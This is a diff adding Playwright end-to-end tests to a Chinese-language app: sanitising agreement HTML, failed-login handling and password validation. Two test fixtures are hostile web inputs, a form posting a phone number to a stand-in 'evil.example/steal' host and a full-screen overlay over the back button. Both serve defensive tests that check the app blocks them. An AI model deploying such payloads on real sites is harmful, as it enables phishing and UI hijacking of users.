@@ -264,3 +264,139 @@ test.describe('account pages', () => {
     expect(standIn.server.state.driverByPhone(phone)).toBeDefined();
   });
 });
+
+/** The next reply to `path` (after /api) is `body`, through the stand-in server's fault control. */
+async function nextReply(request: APIRequestContext, path: string, body: string, contentType?: string) {
+  const set = await request.post('/__control/fault', { data: { path, body, contentType, times: 1 } });
+  expect(set.ok()).toBe(true);
+}
+
+test.describe('hostile agreement HTML', () => {
+  const agreementReply = (content: string) => JSON.stringify({ code: 0, message: '成功', data: { content } });
+  const agreement = (page: Page) => page.locator('.protocol-privacy');
+
+  test('has no form, and its link opens in the app’s web view', async ({ page, request }) => {
+    const content = [
+      '<form action="https://evil.example/steal" method="post">手机号<input name="phone"><button>同意</button></form>',
+      '<p>详见<a href="http://127.0.0.1:9/terms">完整条款</a></p>',
+      '<img alt="标志" src="/assets/images/app_icon.png">',
+    ].join('');
+    await nextReply(request, '/bus/common/getCarAgreementService/12', agreementReply(content));
+    await openApp(page);
+    await dialog(page).getByRole('button', { name: '《服务协议》' }).click();
+    await expect(agreement(page).getByText('手机号')).toBeVisible();
+    await expect(agreement(page).locator('form, input, button')).toHaveCount(0);
+    await expect
+      .poll(() =>
+        agreement(page)
+          .getByAltText('标志')
+          .evaluate((img: HTMLImageElement) => img.naturalWidth),
+      )
+      .toBeGreaterThan(0);
+
+    const appAddress = page.url();
+    await agreement(page).getByRole('link', { name: '完整条款' }).click();
+    const webView = shown(page, 'CUSTOM_WEBVIEW_PAGE');
+    await expect(webView.locator('.app-bar')).toHaveText('完整条款');
+    expect(page.url()).toBe(appAddress);
+    await page.goBack();
+    await expect(webView).toHaveCount(0);
+    await expect(agreement(page).getByText('手机号')).toBeVisible();
+  });
+
+  test('cannot cover the back button with a full-screen overlay', async ({ page, request }) => {
+    const overlay =
+      '<p>隐私政策正文</p><div style="position:fixed;inset:0;z-index:2147483647;background:#fff">全屏覆盖</div>';
+    await nextReply(request, '/bus/common/getCarAgreementService/11', agreementReply(overlay));
+    await openApp(page);
+    await dialog(page).getByRole('button', { name: '《隐私政策》' }).click();
+    await expect(agreement(page).getByText('全屏覆盖')).toBeVisible();
+    // What a tap on the back button reaches is the back button, not the overlay.
+    const back = agreement(page).locator('.adm-nav-bar-back');
+    const reached = await back.evaluate((button) => {
+      const box = button.getBoundingClientRect();
+      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+      return hit !== null && button.contains(hit);
+    });
+    expect(reached).toBe(true);
+    await back.click();
+    await expect(agreement(page)).toHaveCount(0);
+    await expect(dialog(page).getByText('用户隐私政策和服务协议')).toBeVisible();
+  });
+});
+
+test.describe('failed login', () => {
+  test.beforeEach(async ({ page }) => consentGiven(page));
+
+  const fillForm = async (page: Page) => {
+    await openApp(page);
+    const login = loginScreen(page);
+    await login.getByLabel('输入手机号').fill(demoPhone);
+    await login.getByLabel('输入密码').fill(demoPassword);
+    return login;
+  };
+
+  const expectFormKept = async (page: Page) => {
+    await expect(page.getByTestId('progress-hud')).toHaveCount(0);
+    expect(await routeNames(page)).toEqual(['LOGIN_PAGE']);
+    await expect(loginScreen(page).getByLabel('输入手机号')).toHaveValue(demoPhone);
+    expect(await stored(page, 'token')).toBeUndefined();
+    expect(await stored(page, 'login')).toBeUndefined();
+  };
+
+  test('without a connection shows the failure and keeps the form', async ({ page, context }) => {
+    await context.route('**/api/bus/common/staff/token', (route) => route.abort('internetdisconnected'));
+    const login = await fillForm(page);
+    await login.getByRole('button', { name: '登录', exact: true }).click();
+    await expect(toast(page, '网络连接失败！')).toBeVisible();
+    await expectFormKept(page);
+  });
+
+  for (const [name, body, contentType] of [
+    ['a page of HTML', '<html><body>502 Bad Gateway</body></html>', 'text/html'],
+    ['a reply of something else', '{"foo":1}', undefined],
+    ['a success without a token', '{"code":0,"message":"成功","data":{"user_id":"u-1"}}', undefined],
+  ] as const) {
+    test(`answered with ${name} is a failed login`, async ({ page, request }) => {
+      await nextReply(request, '/bus/common/staff/token', body, contentType);
+      const login = await fillForm(page);
+      await login.getByRole('button', { name: '登录', exact: true }).click();
+      await expect(toast(page, '登录失败，请重试！')).toBeVisible();
+      await expectFormKept(page);
+    });
+  }
+
+  test('shows a turning ring while the request runs', async ({ page, request }) => {
+    const slow = await request.post('/__control/fault', {
+      data: { path: '/bus/common/staff/token', delayMs: 1500, times: 1 },
+    });
+    expect(slow.ok()).toBe(true);
+    const login = await fillForm(page);
+    await login.getByRole('button', { name: '登录', exact: true }).click();
+    const ring = page.getByTestId('progress-hud').getByRole('progressbar');
+    await expect(page.getByTestId('progress-hud')).toContainText('登录中...');
+    const look = await ring.evaluate((element) => {
+      const style = getComputedStyle(element);
+      return {
+        arcStandsOut: style.borderTopColor !== style.borderBottomColor,
+        turning: element.getAnimations().some((animation) => animation.playState === 'running'),
+      };
+    });
+    expect(look).toEqual({ arcStandsOut: true, turning: true });
+    await page.screenshot({ path: 'test-results/sign-in-loading.png' });
+    await expect.poll(() => routeNames(page)).toEqual(['QV_MAIN_PAGE']);
+  });
+});
+
+test('a registration with a short password says "密码不能少于6位！" as written', async ({ page }) => {
+  await consentGiven(page);
+  await openApp(page);
+  await pushNamed(page, 'REGISTRY', {});
+  const registry = shown(page, 'REGISTRY');
+  await registry.getByLabel('输入手机号').fill('13800000099');
+  await registry.getByLabel('验证码').fill('1234');
+  await registry.getByLabel('输入密码(不少于6位)').fill('abcde');
+  await registry.getByLabel('再次输入密码').fill('abcde');
+  await registry.getByRole('button', { name: '下一步' }).click();
+  await expect(toast(page, '密码不能少于6位！')).toBeVisible();
+});
